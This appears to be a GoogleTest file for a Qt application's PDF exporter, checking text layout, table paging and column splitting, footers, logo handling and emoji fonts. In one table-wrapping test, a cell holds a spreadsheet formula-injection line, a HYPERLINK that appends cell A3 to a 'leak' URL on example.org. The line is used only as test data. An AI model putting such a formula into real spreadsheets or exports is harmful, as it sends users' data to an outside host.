#include "documents/Exporter.h"
#include "documents/FormattedText.h"
#include "documents/PDFLogo.h"
#include "documents/PdfWriter.h"
#include "platform/pdf/PdfDocument.h"
#include "platform/pdf/PdfPages.h"
#include "support/UiLanguage.h"

#include <QBuffer>
#include <QFile>
#include <QHash>
#include <QImageReader>
#include <QImageWriter>
#include <QRegularExpression>
#include <QSet>
#include <gtest/gtest.h>

namespace {
using Face = FormattedText::Face;
using TextRun = FormattedText::Run;

PdfDocument opened(const QByteArray& bytes) {
    std::optional<PdfDocument> document = PdfDocument::open(bytes);
    if (!document)
        throw std::runtime_error("not a PDF");
    return std::move(*document);
}

// The file's pages as the page-drawing program draws them.
std::unique_ptr<PdfPages> pagesOf(const QByteArray& bytes) {
    std::unique_ptr<PdfPages> pages = PdfPages::open(bytes);
    if (!pages)
        throw std::runtime_error("not a PDF");
    return pages;
}

QByteArray imageFile(const QImage& image, const char* format, QImageIOHandler::Transformations turn = {}) {
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    QImageWriter writer(&buffer, format);
    writer.setTransformation(turn);
    writer.write(image);
    return bytes;
}

QImage filled(int width, int height, QColor colour) {
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(colour);
    return image;
}

QImage firstPage(const QByteArray& pdf) {
    return pagesOf(pdf)->render(0, 1, QSize(595, 842));
}

class PdfWriting : public ::testing::Test {
protected:
    void SetUp() override { PDFLogo::remove(); }
    void TearDown() override { PDFLogo::remove(); }
    UiLanguage german{Lang::de};
};

TEST(FormattedText, LinesBecomeTitleHeadingsBulletsAndBoldRuns) {
    const FormattedText text = FormattedText::build(
        QStringLiteral("Titel"),
        QStringLiteral("### Drei\n# Eins\n#\n  - Punkt\n-Wort\nEin **fett** und **rest\n"));
    using P = FormattedText::Paragraph;
    using S = FormattedText::Style;
    const QList<P> expected{
        {{{"Titel", Face::bold, 20}}, Face::bold, 20, S{14, 2, 0}},
        {{{"Drei", Face::bold, 13.5}}, Face::bold, 13.5, S{6, 2, 0}},
        {{{"Eins", Face::bold, 16}}, Face::bold, 16, S{6, 2, 0}},
        {{}, Face::bold, 16, S{6, 2, 0}},
        {{{"\u2022\t", Face::regular, 11.5}, {"Punkt", Face::regular, 11.5}}, Face::regular, 11.5, S{3, 2, 16}},
        {{{"-Wort", Face::regular, 11.5}}, Face::regular, 11.5, S{6, 2, 0}},
        {{{"Ein ", Face::regular, 11.5}, {"fett", Face::bold, 11.5}, {" und ", Face::regular, 11.5},
          {"rest", Face::bold, 11.5}},
         Face::regular, 11.5, S{6, 2, 0}},
        {{}, Face::regular, 11.5, S{2, 2, 0}},
    };
    EXPECT_EQ(text.paragraphs, expected);
    EXPECT_EQ(expected.at(4).style.firstLineIndent(), 4);
}

TEST_F(PdfWriting, EmptyTextPdfIsOnePageWithItsFooter) {
    const QByteArray bytes = Exporter::pdf(std::nullopt, QString(), std::nullopt);
    const PdfDocument pdf = opened(bytes);
    EXPECT_EQ(pdf.pageCount(), 1);
    EXPECT_EQ(pagesOf(bytes)->pageSize(0), QSizeF(595, 842));
    EXPECT_EQ(pdf.text().trimmed(), QStringLiteral("Seite 1"));
}

TEST_F(PdfWriting, LongTextFlowsOverPagesInOrderToItsEnd) {
    QStringList lines;
    for (int index = 1; index <= 120; ++index)
        lines.append(QStringLiteral("Zeile %1").arg(index));
    const PdfDocument pdf = opened(Exporter::pdf(QStringLiteral("Lang"), lines.join(u'\n'), std::nullopt));
    ASSERT_GT(pdf.pageCount(), 1);
    const QString text = pdf.text();
    qsizetype at = text.indexOf(QStringLiteral("Lang"));
    for (const QString& line : lines) {
        const qsizetype next = text.indexOf(QRegularExpression(QRegularExpression::escape(line) + "\\b"), at);
        ASSERT_GT(next, at) << line.toStdString();
        at = next;
    }
    EXPECT_TRUE(text.contains(QStringLiteral("Seite %1").arg(pdf.pageCount())));

    const PdfDocument whole = opened(Exporter::pdf(std::nullopt, QString(4000, u'\n') + "Ende", std::nullopt));
    EXPECT_GT(whole.pageCount(), 60);
    EXPECT_TRUE(whole.text().contains(QStringLiteral("Ende"))) << "every page is written";
}

TEST_F(PdfWriting, TablePdfRepeatsTheHeaderOnLaterPages) {
    TableData table{QStringLiteral("Ausgaben"), {"Posten", "Betrag"}, {}};
    for (int index = 1; index <= 31; ++index)
        table.rows.append({QStringLiteral("Posten%1").arg(index), QString::number(index)});
    const PdfDocument pdf = opened(Exporter::tablePDF(table));
    ASSERT_EQ(pdf.pageCount(), 2);
    const QStringList pages = pdf.text().split(QStringLiteral("Seite 1"));
    ASSERT_EQ(pages.size(), 2);
    EXPECT_TRUE(pages.at(0).contains(QStringLiteral("Ausgaben")));
    EXPECT_TRUE(pages.at(0).contains(QStringLiteral("Posten30")));
    EXPECT_FALSE(pages.at(0).contains(QStringLiteral("Posten31")));
    EXPECT_TRUE(pages.at(1).contains(QStringLiteral("Posten31")));
    EXPECT_TRUE(pages.at(1).contains(QStringLiteral("Betrag")));
    EXPECT_FALSE(pages.at(1).contains(QStringLiteral("Ausgaben")));

    const PdfDocument empty = opened(Exporter::tablePDF(TableData{QStringLiteral("Leer"), {"Name"}, {}}));
    EXPECT_EQ(empty.pageCount(), 1);
    EXPECT_TRUE(empty.text().contains(QStringLiteral("Name")));
}

TEST_F(PdfWriting, TablePdfHasEveryRow) {
    TableData table{QStringLiteral("Viel"), {"Nr"}, {}};
    for (int index = 1; index <= 2100; ++index)
        table.rows.append({QStringLiteral("r%1x").arg(index)});
    const PdfDocument pdf = opened(Exporter::tablePDF(table));
    EXPECT_EQ(pdf.pageCount(), 61);
    EXPECT_TRUE(pdf.text().contains(QStringLiteral("r2096x")));
    EXPECT_TRUE(pdf.text().contains(QStringLiteral("r2100x")));
}

// Nothing of a cell is clipped at its column's edge, and a line break stays in its cell.
TEST_F(PdfWriting, TablePdfCellsWrapWithinTheirColumns) {
    const QString sentence = QStringLiteral(
        "Kartenzahlung Bäckerei Kranz Kassel 2024-04-02T08:12:40 KFN 2 VJ 2612 mit einer Beschreibung, "
        "die weit über die Breite einer Spalte hinausgeht und trotzdem ganz im PDF steht");
    const TableData table{QStringLiteral("Umsätze"),
                          {"Buchungstext", "Notiz", "Betrag"},
                          {{sentence, QStringLiteral("oben\nunten"), QStringLiteral("-4,80")},
                           {QStringLiteral("Miete"), QStringLiteral("kurz"), QStringLiteral("-800,00")}}};
    const PdfDocument pdf = opened(Exporter::tablePDF(table));
    const QString text = pdf.text().simplified();
    for (const QString& word : sentence.split(u' '))
        EXPECT_TRUE(text.contains(word)) << word.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("hinausgeht und trotzdem ganz im PDF steht")));
    const qsizetype above = pdf.text().indexOf(QStringLiteral("oben"));
    const qsizetype below = pdf.text().indexOf(QStringLiteral("unten"));
    ASSERT_GE(above, 0);
    EXPECT_GT(below, above);
    EXPECT_LT(pdf.text().indexOf(QStringLiteral("unten")), pdf.text().indexOf(QStringLiteral("Miete")))
        << "the second line of a row stays in its row";
}

// A word wider than the page (a link, a reference) breaks; the columns beside it keep the
// width of their own words, so an amount is never broken into single characters.
TEST_F(PdfWriting, TablePdfBreaksOnlyTheWordsTooWideForTheirShare) {
    const QString link = QStringLiteral("=HYPERLINK(\"http://example.org/?leak=\"&A3;\"Details\")");
    const TableData table{QStringLiteral("Entwurf"),
                          {"Name", "Wert", "Link"},
                          {{QStringLiteral("lang") + QString(120, u'x'), QStringLiteral("-1.234,56"), link},
                           {QStringLiteral("kurz"), QStringLiteral("-12,50"), QStringLiteral("-Kosten")}}};
    const QString text = opened(Exporter::tablePDF(table)).text();
    for (const char* whole : {"Wert", "-1.234,56", "-12,50", "-Kosten"})
        EXPECT_TRUE(text.contains(QString::fromUtf8(whole))) << whole;
    EXPECT_EQ(text.count(u'x'), 120 + 1) << "the long word and the link's example.org are there in full";
}

// An account export of eight columns, two of them empty, is wider than the page at full
// size: the words of its cells (dates, names, categories) must still come out whole, and a
// table that fits keeps the full size.
TEST_F(PdfWriting, TablePdfKeepsTheWordsOfWideTablesWhole) {
    const QStringList header{"date", "paymode", "info", "payee", "memo", "amount", "category", "tags"};
    const QList<QStringList> rows{
        {"27-01-2022", "4", "", "World Company", "my bonus", "5", "Wage & Salary:Bonus", ""},
        {"03-02-2022", "11", "", "Free Telecom", "internet box", "-29.99", "Bills:Internet & Telephone", ""},
        {"15-02-2022", "8", "", "Supermarket Downtown", "weekly groceries", "-123.45", "Food:Groceries", ""},
        {"28-02-2022", "6", "", "Allianz", "car insurance", "-412.80", "Automobile:Car Insurance", ""},
    };
    const QString text = opened(Exporter::tablePDF(TableData{QStringLiteral("Buchungen"), header, rows})).text();
    QSet<QString> words;
    for (const QString& word : text.split(QRegularExpression(QStringLiteral("\\s+")), Qt::SkipEmptyParts))
        words.insert(word);
    for (const QStringList& row : rows) {
        for (const QString& cell : row) {
            for (const QString& word : cell.split(u' ', Qt::SkipEmptyParts))
                EXPECT_TRUE(words.contains(word)) << word.toStdString();
        }
    }
    for (const QString& name : header)
        EXPECT_TRUE(text.contains(name)) << name.toStdString();
}

// A French ledger's headers over short codes and amounts: each header word stays whole, so
// a search for "JournalCode" or "Debit" finds it, the page turning or the columns splitting
// instead.
TEST_F(PdfWriting, TablePdfKeepsHeaderWordsWhole) {
    const QStringList header{"JournalCode", "JournalLib", "EcritureNum", "EcritureDate", "CompteNum", "CompteLib",
                             "CompAuxNum", "CompAuxLib", "PieceRef", "PieceDate", "EcritureLib", "Debit", "Credit",
                             "EcritureLet", "DateLet", "ValidDate", "Montantdevise", "Idevise"};
    const QList<QStringList> rows{
        {"OUV", "Balance Initiale", "0", "20180101", "4111", "Clients", "2", "Party", "-", "20180101", "-", "5,00",
         "0,00", "", "", "20180101", "", ""},
        {"CASH", "Cash", "3", "20180101", "5311", "Caisse", "", "", "-", "20180101", "-", "42,00", "0,00", "1",
         "20180102", "20180101", "", ""}};
    const QString text = opened(Exporter::tablePDF(TableData{QStringLiteral("Grand livre"), header, rows})).text();
    const QStringList words = text.split(QRegularExpression(QStringLiteral("\\s+")), Qt::SkipEmptyParts);
    for (const QString& name : header)
        EXPECT_TRUE(words.contains(name)) << name.toStdString();
}

// Every whitespace-separated word of a PDF's text, with how often it stands there.
QHash<QString, int> wordCounts(const QString& text) {
    QHash<QString, int> counts;
    for (const QString& word : text.split(QRegularExpression(QStringLiteral("\\s+")), Qt::SkipEmptyParts))
        ++counts[word];
    return counts;
}

// A bank export's width: a booking number, then amounts that must not break.
TableData wideTable(int columns, int rows) {
    TableData table{QStringLiteral("Breit"), {QStringLiteral("Buchung")}, {}};
    for (int column = 1; column < columns; ++column)
        table.header.append(QStringLiteral("Feld%1").arg(column));
    for (int row = 0; row < rows; ++row) {
        QStringList cells{QStringLiteral("B%1").arg(row)};
        for (int column = 1; column < columns; ++column)
            cells.append(QStringLiteral("-%1,50").arg(row * 1000 + column));
        table.rows.append(cells);
    }
    return table;
}

// Wider than an upright page, a table lies on its side; wider still, it is split into groups
// of columns, each repeating the first, and every amount is whole and there once.
TEST_F(PdfWriting, TablesWiderThanThePageTurnOrSplitTheirColumnsAndEnd) {
    struct Case {
        int columns;
        bool split;
    };
    for (const Case& wide : {Case{13, false}, Case{31, true}, Case{40, true}, Case{200, true}}) {
        const TableData table = wideTable(wide.columns, 45);
        const QByteArray bytes = Exporter::tablePDF(table);
        const PdfDocument pdf = opened(bytes);
        EXPECT_EQ(pagesOf(bytes)->pageSize(0), QSizeF(842, 595)) << wide.columns;
        const QHash<QString, int> words = wordCounts(pdf.text());
        for (int row = 0; row < 45; ++row) {
            for (int column = 1; column < wide.columns; ++column) {
                const QString amount = QStringLiteral("-%1,50").arg(row * 1000 + column);
                ASSERT_EQ(words.value(amount), 1) << wide.columns << " columns: " << amount.toStdString();
            }
        }
        // The last row's booking once per group: the first column starts every group.
        const int groups = words.value(QStringLiteral("B44"));
        EXPECT_EQ(groups > 1, wide.split) << wide.columns;
        EXPECT_GE(words.value(QStringLiteral("Feld%1").arg(wide.columns - 1)), 1);
        EXPECT_EQ(words.value(QStringLiteral("Buchung")), pdf.pageCount()) << "every page has the header";
    }
}

// An answer's PDF gives its text, then its table as the table's own PDF draws it: a wide one
// on its side in groups of columns, so each value stands in its column, every one once.
TEST_F(PdfWriting, AnswerPdfDrawsItsTableInColumnsAfterItsText) {
    const TableData table = wideTable(31, 45);
    const QByteArray bytes = Exporter::pdf(std::nullopt, QStringLiteral("Hier ist die Tabelle."), table);
    const PdfDocument pdf = opened(bytes);
    ASSERT_GE(pdf.pageCount(), 3);
    EXPECT_EQ(pagesOf(bytes)->pageSize(0), QSizeF(595, 842));
    EXPECT_TRUE(pdf.text().startsWith(QStringLiteral("Hier ist die Tabelle.")));
    EXPECT_EQ(pagesOf(bytes)->pageSize(1), QSizeF(842, 595));
    const QHash<QString, int> words = wordCounts(pdf.text());
    for (int row = 0; row < 45; ++row) {
        for (int column = 1; column < 31; ++column)
            ASSERT_EQ(words.value(QStringLiteral("-%1,50").arg(row * 1000 + column)), 1) << row << ", " << column;
    }
    EXPECT_GT(words.value(QStringLiteral("B44")), 1) << "the first column starts every group";
}

// An answer's table wraps its long rows; a row broken by the page end is on each page only
// in part, so searching finds every row once.
TEST_F(PdfWriting, AnswerPdfHasEveryWrappedRowOnce) {
    TableData table{QString(), {"Nr", "Beschreibung", "Kategorie", "Konto", "Empfänger", "Notiz"}, {}};
    for (int row = 0; row < 400; ++row)
        table.rows.append({QStringLiteral("row%1x").arg(row), QString(28, u'b'), QString(28, u'k'), QString(28, u'c'),
                           QString(28, u'e'), QStringLiteral("note%1y").arg(row)});
    const PdfDocument pdf = opened(Exporter::pdf(std::nullopt, QStringLiteral("Hier ist die Tabelle."), table));
    ASSERT_GT(pdf.pageCount(), 2);
    const QHash<QString, int> words = wordCounts(pdf.text());
    for (int row = 0; row < 400; ++row) {
        ASSERT_EQ(words.value(QStringLiteral("row%1x").arg(row)), 1) << row;
        ASSERT_EQ(words.value(QStringLiteral("note%1y").arg(row)), 1) << row;
    }
}

TEST_F(PdfWriting, FooterFollowsTheInterfaceLanguage) {
    UiLanguage swedish{Lang::sv};
    EXPECT_TRUE(opened(Exporter::pdf(std::nullopt, QStringLiteral("Hej"), std::nullopt))
                    .text().contains(QStringLiteral("Sida 1")));
}

TEST_F(PdfWriting, LogoIsStoredReducedPrivateAndDrawnOnTheFirstPage) {
    ASSERT_TRUE(PDFLogo::save(imageFile(filled(4000, 1000, Qt::red), "jpeg")));
    EXPECT_TRUE(PDFLogo::isSet());
    const std::optional<QImage> stored = PDFLogo::image();
    ASSERT_TRUE(stored);
    EXPECT_EQ(stored->size(), QSize(800, 200));
    EXPECT_EQ(QImageReader(PDFLogo::path()).format(), QByteArray("png"));
    const QFile::Permissions others = QFile::ReadGroup | QFile::WriteGroup | QFile::ExeGroup
        | QFile::ReadOther | QFile::WriteOther | QFile::ExeOther;
    EXPECT_EQ(QFile::permissions(PDFLogo::path()) & others, QFile::Permissions());

    // 26 points high from y 772, so 104 points wide: its middle lies at (108, 57) from the top.
    const QByteArray withLogo = Exporter::pdf(std::nullopt, QStringLiteral("Text"), std::nullopt);
    const QColor drawn = firstPage(withLogo).pixelColor(108, 57);
    EXPECT_GT(drawn.red(), 200);
    EXPECT_LT(drawn.green(), 80);
    EXPECT_LT(firstPage(Exporter::tablePDF(TableData{QStringLiteral("T"), {"A"}, {}})).pixelColor(108, 57).green(), 80);

    // A second page has no logo.
    const QByteArray twoPages = Exporter::pdf(std::nullopt, QString(50, u'\n') + "x", std::nullopt);
    ASSERT_GE(opened(twoPages).pageCount(), 2);
    EXPECT_EQ(pagesOf(twoPages)->render(1, 1, QSize(595, 842)).pixelColor(108, 57), QColor(Qt::white));

    PDFLogo::remove();
    EXPECT_FALSE(PDFLogo::isSet());
    EXPECT_EQ(firstPage(Exporter::pdf(std::nullopt, QStringLiteral("Text"), std::nullopt)).pixelColor(108, 57),
              QColor(Qt::white));
}

TEST_F(PdfWriting, UndecodableBytesKeepTheEarlierLogo) {
    ASSERT_TRUE(PDFLogo::save(imageFile(filled(40, 20, Qt::blue), "png")));
    EXPECT_FALSE(PDFLogo::save(QByteArray("just some text, no image")));
    const std::optional<QImage> kept = PDFLogo::image();
    ASSERT_TRUE(kept);
    EXPECT_EQ(kept->size(), QSize(40, 20)) << "small images are not enlarged";
}

TEST_F(PdfWriting, LogoIsStoredUpright) {
    QImage portrait = filled(300, 100, Qt::white);
    portrait.setPixelColor(0, 0, Qt::black);
    ASSERT_TRUE(PDFLogo::save(imageFile(portrait, "jpeg", QImageIOHandler::TransformationRotate90)));
    const std::optional<QImage> stored = PDFLogo::image();
    ASSERT_TRUE(stored);
    EXPECT_EQ(stored->size(), QSize(100, 300));
}
}

// The screen's colour emoji font has no outlines and would print as nothing: emoji are
// drawn with an outline font the PDF embeds, and one that no font here has shows as a box.
TEST_F(PdfWriting, EmojiArePrintedWithAnEmbeddedOutlineFontOrAsAVisibleBox) {
    const QByteArray pdf = PdfWriter::text(
        FormattedText::build(QStringLiteral("Feier 🎉"), QStringLiteral("Alles gut 👍 und 🥲 danke")),
        std::nullopt);

    EXPECT_TRUE(pdf.contains("/BaseFont /Symbola"));
    EXPECT_FALSE(pdf.contains("NotoColorEmoji"));
    const QString text = opened(pdf).text();
    EXPECT_TRUE(text.contains(QStringLiteral("und \u25A1 danke"))) << text.toStdString();
}


// An answer that is a table is saved as the table's PDF: a wide table keeps its columns side
// by side on pages on their side, never a row wrapped over many lines.
TEST_F(PdfWriting, AnAnswersPdfOfATableIsTheTablesPdf) {
    for (const int columns : {6, 31}) {
        const TableData table = wideTable(columns, 45);
        const std::optional<GeneratedFile> answer = Exporter::file(ExportFormat::pdf, std::nullopt, QStringLiteral("**Breit**"), table);
        ASSERT_TRUE(answer) << columns;
        const QByteArray tablePdf = Exporter::tablePDF(table);
        const PdfDocument saved = opened(answer->data);
        const PdfDocument drawn = opened(tablePdf);
        EXPECT_EQ(saved.pageCount(), drawn.pageCount()) << columns;
        EXPECT_EQ(pagesOf(answer->data)->pageSize(0), pagesOf(tablePdf)->pageSize(0)) << columns;
        EXPECT_EQ(saved.text(), drawn.text()) << columns;
    }
}

// Letters are drawn one by one, so "fi" and "fl" are found and copied as written; a word
// longer than a column comes out whole in its pieces, however long.
TEST_F(PdfWriting, TablePdfTextIsFoundAsWritten) {
    const QString hash = QString(600, u'f') + QStringLiteral("i");
    const TableData table{QStringLiteral("Profit office"),
                          {"Name", "Konto", "Prüfsumme"},
                          {{QStringLiteral("fish"), QStringLiteral("Auflauf"), hash}, {QStringLiteral("fjord"), QStringLiteral("fließend"), QStringLiteral("ok")}}};
    const QString text = opened(Exporter::tablePDF(table)).text();
    for (const char* word : {"Profit", "office", "fish", "Auflauf", "fließend"})
        EXPECT_TRUE(text.contains(QString::fromUtf8(word))) << word;
    EXPECT_FALSE(text.contains(QChar(0xFB01)) || text.contains(QChar(0xFB02))) << "no ligature glyph";
    EXPECT_EQ(text.count(u'f'), 600 + 9) << "the long cell is there in full";
}
